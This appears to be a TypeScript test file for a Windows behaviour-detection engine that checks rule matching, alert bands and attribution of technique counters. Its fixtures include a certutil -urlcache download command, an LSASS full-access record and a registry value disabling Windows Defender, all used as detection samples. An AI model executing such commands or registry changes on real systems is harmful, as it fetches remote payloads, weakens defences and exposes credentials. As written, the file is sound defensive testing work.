// The pack's behaviour rules, the bands, item attribution and the pattern ids of stored records.
import { describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { applyRules, band, explainItems, lolbinPatternIds, tamperRegPatternIds } from '../../../../src/devmode/agent/engine/index.ts';
import { winTechniqueCounters } from '../../../../src/devmode/agent/features/index.ts';
import type { BehaviorRule } from '../../../../src/devmode/agent/guidelines/index.ts';

/** A behaviour record by hand: `x` is 0 in the vector and 2 in the summary, `y` 3 and 1, `z` only in the vector. */
const FEAT = { schema: 'behavior-v1', names: ['x', 'y', 'z'], vector: [0, 3, 0.5], summary: { x: 2, y: 1, w: 'lots' } };

const fires = (when: unknown, feat: object = FEAT): boolean => applyRules(feat as typeof FEAT, { rules: [{ id: 'r', when } as BehaviorRule] }).length === 1;

describe('behaviour rules', () => {
  const rows: [string, unknown, boolean][] = [
    ['an empty condition map fires on every record', { behavior: {} }, true],
    ['a rule without when never fires', undefined, false],
    ['a when without a behaviour map never fires', { process: {} }, false],
    ['a sum adds the vector values of its names', { behavior: { 'y+z': '==3.5' } }, true],
    ['"==1" does not hold for 2', { behavior: { x: '==1' } }, false],
    ['"==2" holds for the summary value', { behavior: { x: '==2' } }, true],
    ['"<" before a digit never holds', { behavior: { x: '<5' } }, false],
    ['"!=" never holds', { behavior: { x: '!=5' } }, false],
    ['">=0.5" followed by letters reads as at least 0.5', { behavior: { z: '>=0.5abc' } }, true],
    ['leading blanks before the number are allowed', { behavior: { z: '>   0.4' } }, true],
    ['"<=" compares at most', { behavior: { z: '<=0.5' } }, true],
    ['a condition whose number cannot be read is false', { behavior: { x: '>=abc' } }, false],
    ['a condition that is not text is false', { behavior: { x: 2 } }, false],
    ['a sum over a name that is 0 in the vector takes its summary value', { behavior: { 'x+z': '==2.5' } }, true],
    ['a sum prefers a non-zero vector value to the summary', { behavior: { 'y+x': '==5' } }, true],
    ['"==1" holds for 1: a single key prefers the summary (1) to the vector (3)', { behavior: { y: '==1' } }, true],
    ['a single key the summary lacks reads the vector', { behavior: { z: '==0.5' } }, true],
    ['a value that is not a number counts as 0', { behavior: { w: '==0' } }, true],
    ['an unknown key counts as 0', { behavior: { nowhere: '<=0', 'a+b': '==0' } }, true],
    ['every entry must hold', { behavior: { x: '==2', y: '==3' } }, false],
  ];
  for (const [name, when, want] of rows) test(name, () => assert.equal(fires(when), want));

  test('only behaviour-v1 records are read, and fired rules keep the rule order', () => {
    assert.equal(fires({ behavior: {} }, { ...FEAT, schema: 'behavior-v3' }), false);
    const rules = [{ id: 'b', when: { behavior: {} } }, { id: 'no' }, { id: 'a', when: { behavior: { x: '>=1' } } }] as BehaviorRule[];
    assert.deepEqual(applyRules(FEAT, { rules }).map((r) => r.id), ['b', 'a']);
  });
});

describe('bands', () => {
  const rows: [string, Parameters<typeof band>, string][] = [
    ['0.99 with no rules is defend_with_confirm, never beyond', ['behavior', 0.99, [], {}], 'defend_with_confirm'],
    ['a fired rule alone raises observe to alert', ['behavior', 0.1, ['account_mgmt_burst'], {}], 'alert'],
    ['a critical rule at the alert bar is defend_with_confirm', ['behavior', 0.35, ['ai_api_plus_C2_smell'], {}], 'defend_with_confirm'],
    ['a critical rule below the alert bar stays alert', ['behavior', 0.34, ['cred_dump_x'], {}], 'alert'],
    ['a pack defend bar of 0.8: 0.7 with a non-critical rule is alert', ['behavior', 0.7, ['account_mgmt_burst'], { behavior_defend_confirm_min: 0.8 }], 'alert'],
    ['the auto bar gives defend_with_confirm even above a higher defend bar', ['behavior', 0.95, [], { behavior_defend_confirm_min: 0.99 }], 'defend_with_confirm'],
    ['program bars fall back to 0.5', ['pe', 0.49, [], {}], 'observe'],
    ['program bars fall back to 0.5 for alert', ['pe', 0.5, [], {}], 'alert'],
    ['program bars fall back to 0.85 for defend', ['pe', 0.85, [], {}], 'defend_with_confirm'],
    ['program bars come from the pack', ['pe', 0.6, [], { pe_defend_confirm_min: 0.6 }], 'defend_with_confirm'],
    ['any other kind uses the default bars', ['script', 0.35, [], { pe_alert_min: 0.9 }], 'alert'],
    ['a kind named like an object member still uses the default bars', ['constructor', 0.7, [], {}], 'defend_with_confirm'],
    ['a bar that is not a number is missing', ['behavior', 0.4, [], JSON.parse('{"behavior_alert_min": "0.5"}')], 'alert'],
  ];
  for (const [name, args, want] of rows) test(name, () => assert.equal(band(...args), want));
});

describe('explaining the counters and the pattern ids', () => {
  test('the on-screen keyboard and a separate whoami: counted over the window, attributed to neither', () => {
    const trace = {
      processes: [
        { name: 'osk.exe', path: 'C:\\Windows\\System32\\osk.exe', eid: 1 },
        { name: 'whoami.exe', path: 'C:\\Windows\\System32\\whoami.exe', parent: 'C:\\Windows\\explorer.exe', eid: 1 },
      ],
    };
    assert.equal(winTechniqueCounters(trace).susp_parent_child, 1);
    assert.deepEqual(explainItems(trace), []);
  });

  test('items are attributed alone, in walk order, without lolbin_nonmsi', () => {
    const lsass = { eid: 10, target_image: 'C:\\Windows\\System32\\lsass.exe', granted: '0x1fffff', image: 'C:\\Temp\\x.exe' };
    const trace = {
      audit: [{ action: 'log_cleared' }],
      processes: [{ name: 'certutil.exe', path: 'C:\\Windows\\System32\\certutil.exe', cmdline: 'certutil -urlcache -f http://x a', eid: 1 }],
      files: [{ ...lsass, eid: '10' }, { ...lsass, eid: 11 }],
      registry: [{ key: 'HKLM\\SOFTWARE\\Policies\\Microsoft\\Windows Defender\\DisableAntiSpyware', value: '1', image: 'C:\\Temp\\x.exe' }],
    };
    const items = explainItems(trace);
    assert.deepEqual(items.map((i) => [i.kind, i.counters]), [
      ['process', ['lolbin_proxy_exec']],
      ['process_access', ['lsass_access_susp']],
      ['registry', ['defense_tamper_reg']],
      ['audit', ['log_cleared']],
    ]);
    assert.equal(items[1]!.item, trace.files[0]);
    assert.ok(winTechniqueCounters({ processes: trace.processes }).lolbin_nonmsi > 0, 'the certutil launch does count as a lolbin');
  });

  test('pattern ids name table rows in any letter case', () => {
    assert.deepEqual(lolbinPatternIds('CERTUTIL.exe -URLCACHE -f http://x a'), ['lolbin_proxy#4']);
    assert.deepEqual(lolbinPatternIds(undefined), []);
    const ids = tamperRegPatternIds('HKLM\\SOFTWARE\\POLICIES\\MICROSOFT\\WINDOWS DEFENDER\\DisableAntiSpyware');
    assert.ok(ids.length > 0 && ids.every((id) => /^tamper_reg#\d+$/.test(id)), ids.join());
  });
});
